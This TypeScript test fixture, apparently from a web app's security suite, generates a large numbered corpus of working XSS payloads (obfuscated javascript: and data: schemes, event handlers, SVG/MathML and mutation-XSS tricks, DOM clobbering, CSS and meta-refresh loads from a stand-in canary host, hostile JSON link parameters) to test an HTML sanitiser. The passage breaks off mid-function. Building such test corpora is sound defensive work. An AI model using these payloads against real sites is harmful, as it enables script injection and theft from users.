/**
 * Hostile content: markup and link parameters that try to run script in the app or send its
 * window somewhere else. Every payload carries a canary: `__xss('<id>')` when script runs (the
 * suite defines it in every frame), or the host `<id>.canary.invalid` when an address is loaded
 * or followed.
 */

/** One payload: its id, the family it belongs to, and its text. */
export interface Payload {
  /**
   * Ids are a list letter and a three-digit position: `h` for HTML, `l` for link parameters, `a`
   * for app links. The letter keeps ids distinct when the three lists are joined, and
   * payloadIdOfHost matches exactly this shape. Since the number comes from position, inserting an
   * entry shifts the ids of those after it in its list; the family is the steadier name.
   */
  readonly id: string;
  /**
   * The words before the colon name the group, the rest the variant. htmlBatch compares this
   * string exactly with SWALLOWS_THE_REST, so renaming one of those two families also means
   * changing the set.
   */
  readonly family: string;
  /**
   * The finished text with its own id already written in, so a result can be traced to one entry.
   * `h` payloads are HTML, `l` payloads are JSON or markup, and `a` payloads are JSON.
   */
  readonly text: string;
}

/** The host whose requests show that a payload took effect. */
export const CANARY_HOST = 'canary.invalid';

/**
 * Builds a payload's text once its id is known. The first argument is the script to run, such as
 * `__xss('h001')`; the second is the bare id, for payloads that show themselves through a host
 * name instead. A few makers use neither, and then the id appears in the entry but not in its
 * text.
 */
type Maker = (call: string, id: string) => string;

/** The script a payload runs when it gets through, and the address that shows it did. */
const call = (id: string) => `__xss('${id}')`;
const canaryUrl = (id: string) => `https://${id}.${CANARY_HOST}/`;

/** `javascript:` and its relatives, written the ways browsers still read them. */
const SCRIPT_SCHEMES: readonly (readonly [string, (js: string) => string])[] = [
  ['javascript', (js) => `javascript:${js}`],
  ['javascript upper case', (js) => `JAVASCRIPT:${js}`],
  ['javascript mixed case', (js) => `JaVaScRiPt:${js}`],
  [
    'javascript decimal entities',
    (js) => `&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${js}`,
  ],
  [
    'javascript hex entities',
    (js) => `&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;${js}`,
  ],
  ['javascript padded entities', (js) => `&#0000106&#0000097vascript:${js}`],
  ['javascript named colon', (js) => `javascript&colon;${js}`],
  ['javascript split by tab', (js) => `java&#x09;script:${js}`],
  ['javascript split by newline', (js) => `jav&#x0A;ascript:${js}`],
  ['javascript behind controls', (js) => ` &#14; &#x01;javascript:${js}`],
  ['vbscript', (js) => `vbscript:${js}`],
  ['data html', (js) => `data:text/html,<script>${js}</script>`],
  ['data html base64', (js) => `data:text/html;base64,${btoa(`<script>${js}</script>`)}`],
  [
    'data svg',
    (js) => `data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload=\`${js}\`/>`,
  ],
];

/** Every attribute that holds an address, each in an element that reads it. */
const ADDRESS_ATTRIBUTES: readonly (readonly [string, (url: string) => string])[] = [
  ['a href', (u) => `<a href="${u}">länk</a>`],
  ['a href target', (u) => `<a href="${u}" target="_blank">ny flik</a>`],
  ['tz-link href', (u) => `<a class="tz-external-url" href="${u}">extern</a>`],
  ['img src', (u) => `<img src="${u}" alt="bild">`],
  ['img srcset', (u) => `<img srcset="${u} 1x" alt="bild">`],
  ['form action', (u) => `<form action="${u}"><button>skicka</button></form>`],
  ['button formaction', (u) => `<form><button formaction="${u}">skicka</button></form>`],
  ['input formaction', (u) => `<form><input type="submit" formaction="${u}" value="ok"></form>`],
  ['iframe src', (u) => `<iframe src="${u}"></iframe>`],
  ['svg xlink:href', (u) => `<svg><a xlink:href="${u}"><text y="20">svg</text></a></svg>`],
  ['svg href', (u) => `<svg><a href="${u}"><text y="20">svg2</text></a></svg>`],
  ['video poster', (u) => `<video poster="${u}"></video>`],
  ['table background', (u) => `<table background="${u}"><tr><td>t</td></tr></table>`],
  ['a ping', (u) => `<a href="#" ping="${u}">ping</a>`],
  ['object data', (u) => `<object data="${u}"></object>`],
  ['embed src', (u) => `<embed src="${u}">`],
  ['area href', (u) => `<map name="m"><area shape="rect" coords="0,0,50,50" href="${u}"></map>`],
  ['math href', (u) => `<math><mi href="${u}">m</mi></math>`],
];

/** Addresses in every address attribute: the bulk of the corpus. */
function addressPayloads(): [string, Maker][] {
  // Collects makers rather than finished texts, because ids are given out later by corpus, which
  // numbers these pairs in one run with the other HTML groups.
  const made: [string, Maker][] = [];
  // Schemes form the outer loop, so the pairs of one scheme stay together. With 33 CLASSIC entries
  // ahead, plain `javascript` fills h034 to h051 and the upper case form follows from h052.
  for (const [schemeName, scheme] of SCRIPT_SCHEMES) {
    // All 14 schemes in all 18 attributes would give 252 pairs. The filter keeps 96: two schemes
    // go into all 18 attributes (36) and the other twelve into five attributes each (60).
    for (const [attributeName, place] of ADDRESS_ATTRIBUTES) {
      // Plug-in and frame holders take the page forms; every attribute takes plain javascript:.
      const wanted =
        schemeName === 'javascript' ||
        schemeName === 'data html' ||
        ['a href', 'tz-link href', 'iframe src', 'svg xlink:href', 'form action'].includes(
          attributeName,
        );
      // The test compares the labels from the tables as whole strings. `data html` therefore goes
      // into every attribute, while `data html base64` gets just the five listed ones, and
      // rewording a label in either table silently changes which pairs are made.
      if (wanted) {
        // The scheme wraps the script first, then the attribute wraps the address: `__xss('h034')`
        // becomes `javascript:__xss('h034')` and then `<a
        // href="javascript:__xss('h034')">länk</a>`. Nothing is escaped on the way, so a scheme
        // must not produce a double quote, which would end the attribute early; the present ones
        // use single quotes and backticks. Each closure keeps the pair of its own loop turn.
        made.push([`address: ${schemeName} in ${attributeName}`, (js) => place(scheme(js))]);
      }
    }
  }
  // The order is part of the result: these 96 pairs become h034 to h129, and the namespace
  // payloads start at h130.
  return made;
}

/** Tags and event handlers. */
const CLASSIC: readonly [string, Maker][] = [
  ['tag: script', (js) => `<script>${js}</script>`],
  ['tag: script upper case', (js) => `<SCRIPT>${js}</SCRIPT>`],
  ['tag: script with source', (_, id) => `<script src="${canaryUrl(id)}x.js"></script>`],
  ['tag: script split', (js) => `<scr<script>ipt>${js}</scr</script>ipt>`],
  ['handler: img onerror', (js) => `<img src=x onerror="${js}">`],
  ['handler: img onerror slashes', (js) => `<img/src=x/onerror=${js}>`],
  ['handler: img onerror newline', (js) => `<img src=x\nonerror\n=\n"${js}">`],
  ['handler: img onerror entities', (js) => `<img src=x onerror="&#95;&#95;xss${js.slice(5)}">`],
  ['handler: img onerror eval', (js) => `<img src=x onerror=eval(atob('${btoa(js)}'))>`],
  ['handler: svg onload', (js) => `<svg onload="${js}"></svg>`],
  ['handler: svg onload slash', (js) => `<svg/onload=${js}>`],
  ['handler: body onload', (js) => `<body onload="${js}">`],
  ['handler: iframe onload', (js) => `<iframe onload="${js}"></iframe>`],
  [
    'handler: details ontoggle',
    (js) => `<details open ontoggle="${js}"><summary>d</summary></details>`,
  ],
  ['handler: video source onerror', (js) => `<video><source onerror="${js}"></video>`],
  ['handler: audio onerror', (js) => `<audio src=x onerror="${js}"></audio>`],
  ['handler: input autofocus', (js) => `<input autofocus onfocus="${js}">`],
  ['handler: select autofocus', (js) => `<select autofocus onfocus="${js}"><option>a</select>`],
  ['handler: textarea autofocus', (js) => `<textarea autofocus onfocus="${js}">t</textarea>`],
  ['handler: marquee onstart', (js) => `<marquee onstart="${js}">m</marquee>`],
  [
    'handler: div onmouseover',
    (js) => `<div onmouseover="${js}" style="width:100%;height:40px">hover</div>`,
  ],
  ['handler: a onclick', (js) => `<a onclick="${js}" href="#">klick</a>`],
  ['handler: button onclick', (js) => `<button onclick="${js}">knapp</button>`],
  [
    'handler: tz link onclick',
    (js) => `<a class="tz-link-to-newsfeed" onclick="${js}">nyheter</a>`,
  ],
  [
    'handler: img onload data',
    (js) => `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload="${js}">`,
  ],
  [
    'handler: picture onerror',
    (js) => `<picture><source srcset=x><img src=x onerror="${js}"></picture>`,
  ],
  ['handler: object onerror', (js) => `<object data=x onerror="${js}"></object>`],
  [
    'handler: animationstart',
    (js) =>
      `<style>@keyframes k{}</style><p style="animation-name:k" onanimationstart="${js}">a</p>`,
  ],
  ['handler: focus by id', (js) => `<a id="f1" href="#f1" tabindex=1 onfocus="${js}">fokus</a>`],
  ['handler: pointerenter', (js) => `<p onpointerenter="${js}">pekare</p>`],
  ['handler: unknown element', (js) => `<x-widget onclick="${js}">widget</x-widget>`],
  ['handler: isindex', (js) => `<isindex type=image src=1 onerror="${js}">`],
  ['handler: image tag', (js) => `<image src=x onerror="${js}">`],
];

/** SVG and MathML namespace confusion. */
const NAMESPACES: readonly [string, Maker][] = [
  ['svg: script', (js) => `<svg><script>${js}</script></svg>`],
  ['svg: script href', (js) => `<svg><script href="data:,${js}"></script></svg>`],
  [
    'svg: foreignObject img',
    (js) => `<svg><foreignObject><img src=x onerror="${js}"></foreignObject></svg>`,
  ],
  ['svg: desc img', (js) => `<svg><desc><img src=x onerror="${js}"></desc></svg>`],
  ['svg: p breaks out', (js) => `<svg><p><style><img src=x onerror="${js}"></style></p></svg>`],
  ['svg: style with img', (js) => `<svg><style><img src=x onerror="${js}"></style></svg>`],
  ['svg: style closing p', (js) => `<svg></p><style><a id="</style><img src=1 onerror=${js}>">`],
  [
    'svg: animate href',
    (js) =>
      `<svg><a><animate attributeName="href" values="javascript:${js}"/><text y="20">anim</text></a></svg>`,
  ],
  [
    'svg: set href',
    (js) =>
      `<svg><a><set attributeName="href" to="javascript:${js}"/><text y="20">set</text></a></svg>`,
  ],
  [
    'svg: animate onbegin',
    (js) => `<svg><animate onbegin="${js}" attributeName="x" dur="1s"/></svg>`,
  ],
  [
    'svg: set onmouseover',
    (js) =>
      `<svg><rect width="50" height="50"><set attributeName="onmouseover" to="${js}"/></rect></svg>`,
  ],
  [
    'svg: use data',
    (js) =>
      `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${js}'/></svg>#x"/></svg>`,
  ],
  ['svg: image onerror', (js) => `<svg><image href="x" onerror="${js}"/></svg>`],
  ['svg: handler on circle', (js) => `<svg><circle r="10" onclick="${js}"/></svg>`],
  ['svg: title img', (js) => `<svg><title><img src=x onerror="${js}"></title></svg>`],
  [
    'svg: iframe inside',
    (js) => `<svg><iframe srcdoc="<script>parent.${js}</script>"></iframe></svg>`,
  ],
  ['svg: CDATA', (js) => `<svg><![CDATA[><img src=x onerror="${js}">]]></svg>`],
  ['math: mglyph style', (js) => `<math><mtext><table><mglyph><style><img src=x onerror="${js}">`],
  [
    'math: mglyph comment',
    (js) =>
      `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img src=1 onerror=${js}&gt;">`,
  ],
  [
    'math: mi table style',
    (js) =>
      `<math><mi><table><mglyph><style><img src=x onerror="${js}"></style></mglyph></table></mi></math>`,
  ],
  [
    'math: annotation-xml',
    (js) =>
      `<math><annotation-xml encoding="text/html"><img src=x onerror="${js}"></annotation-xml></math>`,
  ],
  [
    'math: annotation-xml style',
    (js) =>
      `<math><annotation-xml encoding="text/html"><style><img src=x onerror="${js}"></style></annotation-xml></math>`,
  ],
  [
    'math: maction',
    (js) =>
      `<math><maction actiontype="statusline" xlink:href="javascript:${js}">m</maction></math>`,
  ],
  [
    'math: form break',
    (js) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${js}">`,
  ],
  [
    'math: svg inside',
    (js) => `<math><svg><style><img src=x onerror="${js}"></style></svg></math>`,
  ],
];

/** Mutation forms: markup that parses one way when sanitised and another when shown. */
const MUTATION: readonly [string, Maker][] = [
  ['mxss: noscript title', (js) => `<noscript><p title="</noscript><img src=x onerror=${js}>">`],
  ['mxss: noscript style', (js) => `<noscript><style></noscript><img src=x onerror="${js}">`],
  [
    'mxss: template style',
    (js) => `<template><style></template><img src=x onerror="${js}"></style></template>`,
  ],
  ['mxss: title img', (js) => `<title><img title="</title><img src=x onerror=${js}>"></title>`],
  [
    'mxss: textarea',
    (js) => `<textarea><img title="</textarea><img src=x onerror=${js}>"></textarea>`,
  ],
  ['mxss: xmp', (js) => `<xmp><img title="</xmp><img src=x onerror=${js}>"></xmp>`],
  ['mxss: noembed', (js) => `<noembed><img title="</noembed><img src=x onerror=${js}>"></noembed>`],
  [
    'mxss: noframes',
    (js) => `<noframes><img title="</noframes><img src=x onerror=${js}>"></noframes>`,
  ],
  [
    'mxss: iframe text',
    (js) => `<iframe><img title="</iframe><img src=x onerror=${js}>"></iframe>`,
  ],
  ['mxss: comment short', (js) => `<!--><img src=x onerror="${js}">-->`],
  ['mxss: comment bang', (js) => `<!-- --!><img src=x onerror="${js}">-->`],
  ['mxss: comment in attribute', (js) => `<a title="<!--"><img src=x onerror="${js}">--></a>`],
  ['mxss: bogus comment', (js) => `<? ><img src=x onerror="${js}"> ?>`],
  [
    'mxss: select template',
    (js) =>
      `<select><template><style><!--</style><a rel="--></template></select><img src=x onerror=${js}>">`,
  ],
  ['mxss: table form', (js) => `<table><form><img src=x onerror="${js}"></form></table>`],
  ['mxss: nested forms', (js) => `<form><form><img src=x onerror="${js}"></form></form>`],
  ['mxss: backtick attribute', (js) => `<img src=\`x\` onerror=\`${js}\`>`],
  ['mxss: attribute in style', (js) => `<style><style/><img src=x onerror="${js}">`],
  [
    'mxss: p in svg in table',
    (js) => `<table><svg><p><img src=x onerror="${js}"></p></svg></table>`,
  ],
  ['mxss: unclosed a', (js) => `<a href="x"><a href="javascript:${js}">dubbel</a>`],
  ['mxss: null byte', (js) => `<img src=x o\u0000nerror="${js}">`],
  ['mxss: plaintext', (js) => `<listing>&lt;img src=x onerror=${js}&gt;</listing>`],
];

/** Names and ids that shadow what the app's own code reads from the document. */
const CLOBBERING: readonly [string, Maker][] = [
  ['clobber: form id', (js) => `<form id="__xss"><input name="x" value="${js}"></form>`],
  ['clobber: img name', () => `<img name="getElementById" src="x">`],
  ['clobber: img name body', () => `<img name="body" src="x">`],
  ['clobber: form name cookie', () => `<form name="cookie"><input name="x"></form>`],
  ['clobber: a id defaultView', (js) => `<a id="defaultView" href="javascript:${js}">v</a>`],
  ['clobber: a id ortvaleTest', (js) => `<a id="ortvaleTest" href="javascript:${js}">t</a>`],
  ['clobber: iframe name', () => `<iframe name="__xss"></iframe>`],
  [
    'clobber: two anchors',
    (js) => `<a id="config"></a><a id="config" name="url" href="javascript:${js}">c</a>`,
  ],
  ['clobber: form attributes', () => `<form id="location"><input name="href" value="//x"></form>`],
  ['clobber: embed name', () => `<embed name="querySelector">`],
];

/** Inline documents, refreshes, base addresses and style sheets. */
const DOCUMENTS: readonly [string, Maker][] = [
  ['srcdoc: script', (js) => `<iframe srcdoc="<script>parent.${js}</script>"></iframe>`],
  ['srcdoc: entities', (js) => `<iframe srcdoc="&lt;img src=x onerror=parent.${js}&gt;"></iframe>`],
  [
    'srcdoc: video host frame',
    (js) =>
      `<iframe src="https://www.youtube.com/embed/x" srcdoc="<script>parent.${js}</script>"></iframe>`,
  ],
  [
    'frame: video host onload',
    (js) => `<iframe src="https://www.youtube.com/embed/x" onload="${js}"></iframe>`,
  ],
  [
    'frame: video host lookalike',
    (_, id) => `<iframe src="https://www.youtube.com.${id}.${CANARY_HOST}/embed/x"></iframe>`,
  ],
  ['frame: frameset', (js) => `<frameset onload="${js}"><frame src="javascript:${js}"></frameset>`],
  ['meta: refresh script', (js) => `<meta http-equiv="refresh" content="0;url=javascript:${js}">`],
  ['meta: refresh away', (_, id) => `<meta http-equiv="refresh" content="0;url=${canaryUrl(id)}">`],
  [
    'meta: refresh data',
    (js) => `<meta http-equiv="refresh" content="0;url=data:text/html,<script>${js}</script>">`,
  ],
  [
    'meta: csp',
    () => `<meta http-equiv="Content-Security-Policy" content="script-src 'unsafe-inline'">`,
  ],
  ['base: away', (_, id) => `<base href="${canaryUrl(id)}"><img src="b.png" alt="bas">`],
  ['base: script', (js) => `<base href="javascript:${js}//"><a href="/x">bas</a>`],
  ['base: target', () => `<base target="_top"><a href="#">mål</a>`],
  ['link: style sheet', (_, id) => `<link rel="stylesheet" href="${canaryUrl(id)}x.css">`],
  ['link: import', (_, id) => `<link rel="import" href="${canaryUrl(id)}x.html">`],
  ['link: preload', (_, id) => `<link rel="prefetch" href="${canaryUrl(id)}x">`],
  ['css: import', (_, id) => `<style>@import "${canaryUrl(id)}x.css";</style>`],
  ['css: import url', (_, id) => `<style>@import url(${canaryUrl(id)}y.css);</style>`],
  [
    'css: url javascript',
    (js) => `<div style="background-image:url(javascript:${js})">bakgrund</div>`,
  ],
  ['css: url javascript sheet', (js) => `<style>p{background:url("javascript:${js}")}</style>`],
  ['css: expression', (js) => `<div style="width:expression(${js})">uttryck</div>`],
  ['css: expression comment', (js) => `<div style="width:exp/**/ression(${js})">uttryck</div>`],
  ['css: behavior', (js) => `<div style="behavior:url(#default#time2)" onbegin="${js}">b</div>`],
  ['css: binding', (_, id) => `<div style="-moz-binding:url(${canaryUrl(id)}x.xml#x)">b</div>`],
  [
    'css: svg style import',
    (_, id) => `<svg><style>@import url(${canaryUrl(id)}z.css);</style></svg>`,
  ],
  [
    'css: overlay',
    () => `<div style="position:fixed;inset:0;z-index:99999;background:red">täcker</div>`,
  ],
];

/** The app's own link markup with hostile addresses and data attributes. */
const APP_LINKS: readonly [string, Maker][] = [
  [
    'app link: page javascript',
    (js) => `<a class="tz-link-to-page" href="javascript:${js}">sida</a>`,
  ],
  [
    'app link: page traversal',
    (_, id) => `<a class="tz-link-to-page" href="../../${id}.${CANARY_HOST}">sida2</a>`,
  ],
  [
    'app link: menu path',
    (js) => `<a class="tz-link-to-menu" href="1/../../javascript:${js}">meny</a>`,
  ],
  [
    'app link: news query',
    (js) => `<a class="tz-link-to-news-article" href="1?x=<script>${js}</script>">nyhet</a>`,
  ],
  [
    'app link: gallery encoded',
    (_, id) => `<a class="tz-link-to-gallery" href="%2F%2F${id}.${CANARY_HOST}">galleri</a>`,
  ],
  ['app link: raw javascript', (js) => `<a class="tz-raw-url" href="javascript:${js}">rå</a>`],
  [
    'app link: raw protocol relative',
    (_, id) => `<a class="tz-raw-url" href="//${id}.${CANARY_HOST}/x">rå2</a>`,
  ],
  ['app link: raw absolute', (_, id) => `<a class="tz-raw-url" href="${canaryUrl(id)}">rå3</a>`],
  [
    'app link: raw backslash',
    (_, id) => `<a class="tz-raw-url" href="/\\${id}.${CANARY_HOST}/x">rå4</a>`,
  ],
  ['app link: raw vbscript', (js) => `<a class="tz-raw-url" href="vbscript:${js}">rå5</a>`],
  [
    'app link: raw data',
    (js) => `<a class="tz-raw-url" href="data:text/html,<script>${js}</script>">rå6</a>`,
  ],
  [
    'app link: external javascript',
    (js) => `<a class="tz-external-url" href="javascript:${js}" data-system="1">ext</a>`,
  ],
  [
    'app link: external data',
    (js) => `<a class="tz-external-url" href="data:text/html,<script>${js}</script>">ext2</a>`,
  ],
  [
    'app link: external title',
    (js) =>
      `<a class="tz-external-url" href="https://www.ortvale.se" data-title="<img src=x onerror=${js}>">ext3</a>`,
  ],
  [
    'app link: file javascript',
    (js) => `<a class="tz-insert-file" href="javascript:${js}">fil</a>`,
  ],
  [
    'app link: video javascript',
    (js) => `<a class="tz-insert-video" href="javascript:${js}">video</a>`,
  ],
  [
    'app link: share javascript',
    (js) => `<a class="tz-share-url" href="javascript:${js}">dela</a>`,
  ],
  ['app link: phone quote', (js) => `<a class="tz-phone-url" href='1" onclick="${js}'>ring</a>`],
  [
    'app link: phone javascript',
    (js) => `<a class="tz-phone-url" href="javascript:${js}">ring2</a>`,
  ],
  [
    'app link: sms body',
    (js) => `<a class="tz-sms-url" href="070" data-text="<script>${js}</script>">sms</a>`,
  ],
  [
    'app link: email subject',
    (js) =>
      `<a class="tz-email-url" href="a@b.se" data-subject="&body=<img src=x onerror=${js}>" data-body="javascript:${js}">mejl</a>`,
  ],
  ['app link: map javascript', (js) => `<a class="tz-map-url" href="javascript:${js}">karta</a>`],
  [
    'app link: image in link',
    (js) =>
      `<a class="tz-link-to-page" href="javascript:${js}"><img src="x" alt="bildlänk" onerror="${js}"></a>`,
  ],
  ['app link: lone image', (js) => `<img src="javascript:${js}" alt="ensam">`],
  [
    'app link: newsfeed handler',
    (js) => `<a class="tz-link-to-newsfeed" href="javascript:${js}" onmouseup="${js}">flöde</a>`,
  ],
  [
    'app link: profile data',
    (js) =>
      `<a class="tz-link-to-profile" data-href="javascript:${js}" data-url="javascript:${js}">profil</a>`,
  ],
];

/**
 * Turns labelled makers into numbered payloads. Callers pass one flat list, so numbering runs on
 * across the groups spread into it, and each caller needs a prefix of one lower-case letter that
 * no other list uses.
 */
function corpus(groups: readonly (readonly [string, Maker])[], prefix: string): Payload[] {
  // It runs while the module loads, so the tables it is given, and those addressPayloads reads,
  // must be declared above the call. An error thrown by a maker would stop the import itself.
  return groups.map(([family, make], index) => {
    // Numbering starts at one: index 7 with prefix `h` gives `h008`. padStart pads but never cuts,
    // so a list of a thousand entries would get four-digit ids, which payloadIdOfHost does not
    // recognise.
    const id = `${prefix}${String(index + 1).padStart(3, '0')}`;
    // The maker gets the same id in both forms, so script and address canaries agree. Makers rely
    // on how the call is written: the entity payload cuts its first five characters, turning
    // `__xss('h008')` into `('h008')` behind its own spelling of the name, and unquoted attributes
    // work because the call has no spaces.
    return { id, family, text: make(call(id), id) };
  });
}

/** Everything that goes into a field the app shows as rich HTML. */
export const HTML_PAYLOADS: readonly Payload[] = corpus(
  [
    ...CLASSIC,
    ...addressPayloads(),
    ...NAMESPACES,
    ...MUTATION,
    ...CLOBBERING,
    ...DOCUMENTS,
    ...APP_LINKS,
  ],
  'h',
);

/**
 * What closes whatever a payload left open (a comment, a raw-text element, a foreign element),
 * so that one payload cannot swallow the next when many share one field.
 */
const RESET =
  '--><!-- -->]]></noscript></style></title></textarea></xmp></noembed></noframes></iframe>' +
  '</template></select></table></math></svg></a>';

/** The text after the last payload of a batch: shown, it says the whole batch was read. */
export const BATCH_END = 'Slut på det fientliga innehållet';

/**
 * Payloads after which the sanitised markup keeps nothing more: an open form inside MathML, or
 * a frameset, take the rest of the field with them when they are removed. They go last.
 */
const SWALLOWS_THE_REST = new Set(['math: form break', 'frame: frameset']);

/** Many payloads in one field, each closed off from the next. */
export function htmlBatch(payloads: readonly Payload[] = HTML_PAYLOADS): string {
  // RESET goes inside the wrapper, ahead of its closing tag. While a comment or raw-text element
  // is still open, `</div>` would be read as plain text, so the closers must come first. RESET
  // itself starts with the comment end for the same reason: its end tags count only once a comment
  // is closed. After a payload that left no comment open, that `-->` simply shows as text.
  const each = (list: readonly Payload[]) =>
    list.map((payload) => `<div>${payload.text}${RESET}</div>`);
  // For the full corpus this holds h153, the form inside MathML, and h192, the frameset. For a
  // list without those families it is empty and the marker ends the batch.
  const last = payloads.filter((payload) => SWALLOWS_THE_REST.has(payload.family));
  // The exact complement of the line above, so each payload passed in appears once in the batch,
  // and filter keeps the given order within both parts.
  const first = payloads.filter((payload) => !SWALLOWS_THE_REST.has(payload.family));
  // The marker stands between the two parts, ahead of the payloads that take the rest of the field
  // with them. Placed at the very end it would vanish with them, and a fully read batch would look
  // cut short. An empty list yields the marker paragraph alone.
  return [...each(first), `<p class="batch-end">${BATCH_END}</p>`, ...each(last)].join('\n');
}

/** The ids whose canary a text holds; a canary seen in a request names its payload. */
export function payloadIdOfHost(host: string): string | undefined {
  const match = new RegExp(`^(?:.*\\.)?([a-z]\\d{3})\\.${CANARY_HOST.replace('.', '\\.')}$`).exec(
    host,
  );
  // Gives undefined for a host that is not a canary, and also for the bare `canary.invalid`, which
  // carries no id.
  return match?.[1];
}

/** Hostile addresses for the link parameters of menu items and messages. */
const HOSTILE_ADDRESSES: readonly (readonly [string, (id: string) => string])[] = [
  ['javascript', (id) => `javascript:${call(id)}`],
  ['javascript behind spaces', (id) => `  javascript:${call(id)}`],
  ['javascript split by tab', (id) => `java\tscript:${call(id)}`],
  ['javascript behind a control', (id) => `\u0001javascript:${call(id)}`],
  ['vbscript', (id) => `vbscript:${call(id)}`],
  ['data html', (id) => `data:text/html,<script>${call(id)}</script>`],
  ['protocol relative', (id) => `//${id}.${CANARY_HOST}/x`],
  ['backslashes', (id) => `\\\\${id}.${CANARY_HOST}/x`],
  ['absolute', (id) => canaryUrl(id)],
];

/** The link classes whose `href` does something, in the JSON form of link parameters. */
const LINK_TYPES = [
  'tz-raw-url',
  'tz-external-url',
  'tz-insert-file',
  'tz-link-to-page',
  'tz-phone-url',
  'tz-map-url',
] as const;

/** One link-parameters text: the family, and the text a menu item or message carries. */
function linkParameterPayloads(): Payload[] {
  // Shared with the `add` helper below, which appends to it, so the order of the calls is the
  // order of the list: 31 generated entries first, then 12 written out by hand.
  const made: Payload[] = [];
  // One counter for the loops and the single entries alike. Numbering it by hand in each part
  // would risk giving two payloads the same id.
  let index = 0;
  // Assigns the id and builds the text at once, unlike corpus, which receives its makers as a
  // finished list. The maker takes only the id because the addresses here build their own script
  // call from it.
  const add = (family: string, make: (id: string) => string) => {
    // Raised before the id is formed, so the first payload is `l001`, in step with the one-based
    // numbering of the other lists.
    index += 1;
    const id = `l${String(index).padStart(3, '0')}`;
    made.push({ id, family, text: make(id) });
  };
  // Plain `javascript` yields seven payloads, l001 to l007, and each of the other eight addresses
  // yields three, which ends the loop at l031.
  for (const [name, address] of HOSTILE_ADDRESSES) {
    for (const type of LINK_TYPES) {
      // The full set of link types is paired with plain `javascript` only. The disguised, data and
      // off-site addresses go to the raw and external types, which keeps the list short: 6 + 8 × 2
      // = 22 JSON payloads.
      if (name === 'javascript' || ['tz-raw-url', 'tz-external-url'].includes(type)) {
        add(`link json: ${type} ${name}`, (id) =>
          JSON.stringify({ type, href: address(id), title: `${type} ${name}` }),
        );
      }
    }
    // The same address again as markup, where no JSON escaping applies, so the tab and control
    // character stand raw in the attribute. A double quote would end the attribute and change what
    // is being tested, hence the replacement; none of the current addresses contains one.
    add(
      `link markup: tz-raw-url ${name}`,
      (id) => `<a class="tz-raw-url" href="${address(id).replace(/"/g, '&quot;')}">${name}</a>`,
    );
  }
  // Here `system` is the number 1, where the markup form in APP_LINKS has the text "1" in
  // `data-system`. The address is the plain `javascript` one, so this differs from l002 in the
  // flag and the absent title.
  add('link json: system flag with javascript', (id) =>
    JSON.stringify({ type: 'tz-external-url', href: `javascript:${call(id)}`, system: 1 }),
  );
  // The address is an ordinary path, so the title is the only route to the canary: it takes effect
  // if the title is inserted as HTML rather than as text.
  add('link json: markup in title', (id) =>
    JSON.stringify({ type: 'tz-raw-url', href: '/home', title: `<img src=x onerror=${call(id)}>` }),
  );
  // The script sits under a key named like an event attribute. It takes effect if keys of the
  // parsed object are copied onto the link element without a list of accepted names.
  add('link json: handler key', (id) =>
    JSON.stringify({ type: 'tz-link-to-newsfeed', onclick: call(id), href: '' }),
  );
  // JSON.stringify escapes the quotes, so the text parses, and the parsed type is `tz-raw-url"
  // onclick="__xss('l035')`. Joined unescaped into `class="..."`, the first quote closes the class
  // and the rest becomes a handler.
  add('link json: attribute break', (id) =>
    JSON.stringify({ type: 'tz-raw-url" onclick="' + call(id), href: '/home' }),
  );
  // Written by hand because JSON.stringify always uses double quotes. JSON.parse rejects this
  // text, so it exercises what a reader does with input that looks like JSON but is not.
  add('link json: single quotes', (id) => `{'type':'tz-raw-url','href':'javascript:${call(id)}'}`);
  // The markup counterpart of the handler key above: the class is a known one, there is no
  // address, and the script is in the click handler alone.
  add('link markup: handler', (id) => `<a class="tz-link-to-newsfeed" onclick="${call(id)}">x</a>`);
  // Contains no link at all, so it takes effect if the text is turned into live elements merely to
  // look for one. An image starts loading, and can fail, even before it is attached to the page.
  add('link markup: image first', (id) => `<img src=x onerror="${call(id)}">`);
  // A usable link to `/home` sits inside the hostile element. Finding a valid link in the text
  // therefore says nothing about the markup around it.
  add(
    'link markup: svg first',
    (id) => `<svg onload="${call(id)}"><a class="tz-raw-url" href="/home">s</a></svg>`,
  );
  // Here the script is a sibling in front of the link, not its parent, so taking the first element
  // and taking the first link give different results.
  add(
    'link markup: script first',
    (id) => `<script>${call(id)}</script><a class="tz-raw-url" href="/home">s</a>`,
  );
  // The `open` attribute matters: an element that starts open fires its toggle event without a
  // click, so no user action is needed for the canary.
  add(
    'link markup: details',
    (id) => `<details open ontoggle="${call(id)}"><summary>d</summary></details>`,
  );
  // The angle brackets are written as entities, which the HTML parser decodes inside attributes.
  // The resulting address is the same `data:text/html,<script>...` as in the loop, but a search of
  // the raw text for `<script` finds nothing.
  add(
    'link markup: external data',
    (id) =>
      `<a class="tz-external-url" href="data:text/html,&lt;script&gt;${call(id)}&lt;/script&gt;">d</a>`,
  );
  // Fills a gap left by the loop, which gives `tz-insert-file` the plain `javascript` address
  // only.
  add(
    'link markup: file vbscript',
    (id) => `<a class="tz-insert-file" href="vbscript:${call(id)}">f</a>`,
  );
  return made;
}

/**
 * Built once at import, which is why HOSTILE_ADDRESSES and LINK_TYPES must stand above this line.
 * It holds l001 to l043.
 */
export const LINK_PAYLOADS: readonly Payload[] = linkParameterPayloads();

/** The app links of menu items: every address key hostile, one key at a time. */
function appLinkPayloads(): Payload[] {
  // The order decides the ids: the four keys take turns, so a001 is `webUrl`, a002 `appUrl`, a003
  // `playUrl`, a004 `appStoreUrl`, and a005 starts again with the next address.
  const keys = ['webUrl', 'appUrl', 'playUrl', 'appStoreUrl'] as const;
  const made: Payload[] = [];
  let index = 0;
  // Chosen by position: the first six addresses carry a script, while the last three lead to the
  // canary host and are left out. Reordering HOSTILE_ADDRESSES, or inserting near its top, changes
  // what is covered here. Six addresses by four keys make 24 payloads.
  for (const [name, address] of HOSTILE_ADDRESSES.slice(0, 6)) {
    for (const key of keys) {
      index += 1;
      const id = `a${String(index).padStart(3, '0')}`;
      // The key under test is a computed property beside fixed scheme values, so an entry has only
      // the address keys it needs. `linkToApp` is true for `appUrl` alone: a002, a006 and so on.
